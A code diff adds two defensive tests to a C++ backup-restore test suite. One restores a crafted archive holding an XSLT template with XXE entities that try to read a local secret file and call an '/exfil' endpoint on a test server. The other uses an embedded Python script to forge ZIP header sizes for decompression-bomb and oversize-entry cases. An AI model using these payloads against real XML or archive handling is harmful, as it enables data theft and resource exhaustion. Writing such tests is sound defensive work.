@@ -1,6 +1,7 @@
 // The backup archive read back by Python's zipfile, configparser and sqlite3; the restore of it
 // into another fresh home; crafted archives that the restore refuses or only partly takes.
 
+#include "audiofile/mp3tools/MPEGReportProducerUnit.h"
 #include "management/BackupArchiveUnit.h"
 #include "management/BackupToolUnit.h"
 #include "management/DatabaseManagementDataModuleUnit.h"
@@ -18,11 +19,13 @@
 #include "platform/PlatformSeams.h"
 #include "platform/Registry.h"
 
+#include "RecordingHttpServer.h"
 #include "TestEnvironment.h"
 #include "tests/infobrowser/NativeTexts.h"
 
 #include <QDateTime>
 #include <QDir>
+#include <QDirIterator>
 #include <QFile>
 #include <QFileInfo>
 #include <QJsonArray>
@@ -30,6 +33,7 @@
 #include <QJsonObject>
 #include <QLineEdit>
 #include <QPlainTextEdit>
+#include <QUrl>
 
 #include <gtest/gtest.h>
 
@@ -515,6 +519,121 @@ TEST_F(BackupRestoreTest, AnSqlServerBackupGoesOnlyOntoTheConfiguredDatabaseAfte
     EXPECT_TRUE(question.contains(name)) << name << " in " << question.toStdString();
   EXPECT_FALSE(QFileInfo::exists(native + "/mssqlbackup.bak"));
   EXPECT_TRUE(form.StatusMemo()->toPlainText().contains("The SQL Server database was left alone."));
+}
+
+// A template of someone else's archive comes back, and runs as every template does: it reads no
+// file outside its folder and reaches no server.
+TEST_F(BackupRestoreTest, ATemplateFromAnArchiveIsRestoredButReadsAndFetchesNothingOutside)
+{
+  TRecordingHttpServer server;
+  ASSERT_TRUE(server.IsListening());
+  const QString folder = MakeTempDir("planted");
+  const QString secret = folder + "/secret.dtd";
+  WriteFile(secret, "<!ENTITY leak \"OUTSIDE-SECRET-42\">");
+  const QString sheet = "<?xml version=\"1.0\"?><!DOCTYPE xsl:stylesheet [<!ENTITY e SYSTEM \"" + server.Url("/exfil") +
+                        "\"><!ENTITY % p SYSTEM \"" + QUrl::fromLocalFile(secret).toString() + "\"> %p;]>"
+                        "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">"
+                        "<xsl:template match=\"/\"><html><body>planted &e;</body></html></xsl:template></xsl:stylesheet>";
+  const QString archive = folder + "/planted.zip";
+  WriteArchive(archive, QJsonArray{QJsonArray{"index.lrf", "[Version]\r\nBackupVersion=2007\r\n"},
+                                   QJsonArray{"Templates/MP3 Analyzer/mpega.xsl", sheet},
+                                   QJsonArray{"Templates/MP3 Analyzer/labeling.xsl",
+                                              "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"/>"}});
+  Restore(archive);
+  EXPECT_EQ(Ended, 1) << Log.toStdString();
+  const QString analyzer = TRegLumora::GetUserAppDataFolder(false) + "Templates/MP3 Analyzer/";
+  ASSERT_EQ(ReadFile(analyzer + "mpega.xsl"), sheet.toUtf8());
+
+  const QString report = folder + "/report.html";
+  QString error;
+  const QString made = TMPEGReportProducer(analyzer).Produce("<report/>", report, &error);
+  EXPECT_EQ(made, report) << error.toStdString();
+  const QByteArray page = ReadFile(report);
+  EXPECT_TRUE(page.contains("planted")) << page.toStdString();
+  EXPECT_FALSE(page.contains("OUTSIDE-SECRET-42")) << page.toStdString();
+  EXPECT_FALSE(page.contains(server.Body())) << page.toStdString();
+  EXPECT_EQ(server.Requests(), QStringList());
+}
+
+// Writes a zip with Python whose directory lies about sizes: entries [name, text, real size of
+// zeros or 0, size the archive gives or -1 for the true one], the given size written into both the
+// local header and the central directory.
+const char kWriteLyingArchive[] = R"PY(
+import sys, json, struct, zipfile
+entries = json.loads(sys.argv[2])
+with zipfile.ZipFile(sys.argv[1], "w", zipfile.ZIP_DEFLATED) as z:
+    for name, text, zeros, given in entries:
+        z.writestr(name, bytes(zeros) if zeros else text.encode())
+given = {name: size for name, text, zeros, size in entries if size >= 0}
+data = bytearray(open(sys.argv[1], "rb").read())
+end = data.rfind(b"PK\x05\x06")
+count, size, offset = struct.unpack_from("<HII", data, end + 10)
+at = offset
+for _ in range(count):
+    name_length, extra_length, comment_length = struct.unpack_from("<HHH", data, at + 28)
+    local = struct.unpack_from("<I", data, at + 42)[0]
+    name = data[at + 46:at + 46 + name_length].decode()
+    if name in given:
+        struct.pack_into("<I", data, at + 24, given[name])
+        struct.pack_into("<I", data, local + 22, given[name])
+    at += 46 + name_length + extra_length + comment_length
+open(sys.argv[1], "wb").write(data)
+)PY";
+
+TEST_F(BackupRestoreTest, AnArchiveThatLiesAboutItsSizesStopsTheRestoreBeforeAnythingChanges)
+{
+  const QString folder = MakeTempDir("lying");
+  const QString index = "[Version]\r\nBackupVersion=2007\r\n";
+  const QString settings = "Windows Registry Editor Version 5.00\r\n\r\n[HKEY_CURRENT_USER" + kRoot + "DBE]\r\n\"Probe\"=\"after\"\r\n";
+  WriteSetting("DBE", "Probe", TRegValue::String("before"));
+  WriteFile(Data + "AutoCorrection.xml", "<mine/>");
+  const auto write = [&](const QString &Archive, const QJsonArray &Entries) {
+    QByteArray err;
+    ASSERT_EQ(RunProgram("/usr/bin/python3",
+                         {"-c", QString::fromUtf8(kWriteLyingArchive), Archive,
+                          QString::fromUtf8(QJsonDocument(Entries).toJson(QJsonDocument::Compact))},
+                         nullptr, &err),
+              0)
+      << err.toStdString();
+  };
+  const auto leftInTemp = [] {
+    qint64 bytes = 0;
+    QDirIterator it(LumoraPaths::PrivateTempFolder(), QDir::Files | QDir::Hidden, QDirIterator::Subdirectories);
+    while (it.hasNext())
+      bytes += QFileInfo(it.next()).size();
+    return bytes;
+  };
+  const qint64 tempBefore = leftInTemp();
+
+  // A 2 MB entry that inflates to 24 MB, and many entries whose given sizes fill no disk.
+  QJsonArray lying{QJsonArray{"index.lrf", index, 0, -1}, QJsonArray{"Registry/dbe.reg", settings, 0, -1},
+                   QJsonArray{"DB/AutoCorrection.xml", "", 24 << 20, 2 << 20}};
+  QJsonArray huge{QJsonArray{"index.lrf", index, 0, -1}, QJsonArray{"Registry/dbe.reg", settings, 0, -1}};
+  for (int i = 0; i < 1000; ++i)
+    huge.append(QJsonArray{QStringLiteral("Templates/Report Wizard/%1.html").arg(i), "x", 0, qint64(0xFFFFFF00)});
+  const struct
+  {
+    const char *Name;
+    QJsonArray Entries;
+    const char *Said;
+  } cases[] = {{"inflates past its size", lying, "DB/AutoCorrection.xml: it unpacks to more than the 2097152 bytes the archive gives for it"},
+               {"larger than the free space", huge, "are free in"}};
+  for (const auto &c : cases) {
+    SCOPED_TRACE(c.Name);
+    const QString archive = folder + "/" + c.Name + ".zip";
+    write(archive, c.Entries);
+    ASSERT_LT(QFileInfo(archive).size(), 1 << 20);
+    Restore(archive);
+    EXPECT_EQ(Ended, 0);
+    ASSERT_FALSE(Boxes.Asked().isEmpty());
+    const QString said = Boxes.Asked().last();
+    EXPECT_TRUE(said.contains("cannot be read; nothing was restored")) << said.toStdString();
+    EXPECT_TRUE(said.contains(c.Said)) << said.toStdString();
+    EXPECT_TRUE(said.contains(QDir::toNativeSeparators(archive))) << said.toStdString();
+    EXPECT_EQ(ReadSetting("DBE", "Probe"), "before");
+    EXPECT_EQ(ReadFile(Data + "AutoCorrection.xml"), "<mine/>");
+    EXPECT_EQ(leftInTemp(), tempBefore);
+  }
 }
 
 TEST(BackupArchiveTest, EntryNamesThatLeaveTheFolderAreUnsafe)
